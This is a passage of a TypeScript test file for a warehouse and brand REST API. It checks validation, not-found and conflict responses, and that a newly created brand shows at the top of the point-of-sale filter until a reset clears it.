      { ...body, email: 'east.tillvane.test' },
      422,
      'The email must be a valid email address.',
    ],
    [
      'a taken name',
      'PUT',
      '/api/warehouses/update/2',
      { ...body, name: 'main warehouse' },
      422,
      'The name has already been taken.',
    ],
    ['an unknown warehouse', 'PUT', '/api/warehouses/update/99', body, 404, 'Warehouse not found'],
    [
      'a warehouse with purchases',
      'DELETE',
      '/api/warehouses/delete/6',
      undefined,
      409,
      'This warehouse still has purchases.',
    ],
  ] as const)('refuses %s', async (_label, method, url, payload, status, message) => {
    const reply = await call(method, url, payload);
    expect(reply.statusCode).toBe(status);
    expect(reply.json().message).toBe(message);
  });

  it('refuses a body that is no JSON object with 400', async () => {
    const reply = await app.inject({
      method: 'POST',
      url: '/api/warehouses/store',
      headers: { ...auth, 'content-type': 'text/plain' },
      payload: 'name=x',
    });
    // A plain text body is refused as a whole with 400, before any field is checked; with 422 the
    // client would look for a faulty field.
    expect(reply.statusCode).toBe(400);
    expect(reply.json().message).toBeTruthy();
  });
});

describe('writes and the point of sale', () => {
  it('shows a new brand first in the filter page the point of sale asks for, and the reset forgets it', async () => {
    await sendForm('/api/brands/store', [
      ['title', 'Fresh Brand'],
      ['image', ''],
    ]);
    // An empty search with 30 a page is the request the filter makes, and the newest brand has to
    // be at its top.
    expect((await get('/api/brands?search=&page=1&per_page=30')).data.brands[0].name).toBe('Fresh Brand');
    await app.testHooks!.reset();
    // The reset in the middle of the test ends the session, so without new headers the next read
    // would be refused with 401.
    auth = adminHeaders(app);
    // The search has an encoded space and small letters and would find Fresh Brand if the reset
    // had kept it.
    expect((await get('/api/brands?search=fresh%20brand')).data.total).toBe(0);
  });
});
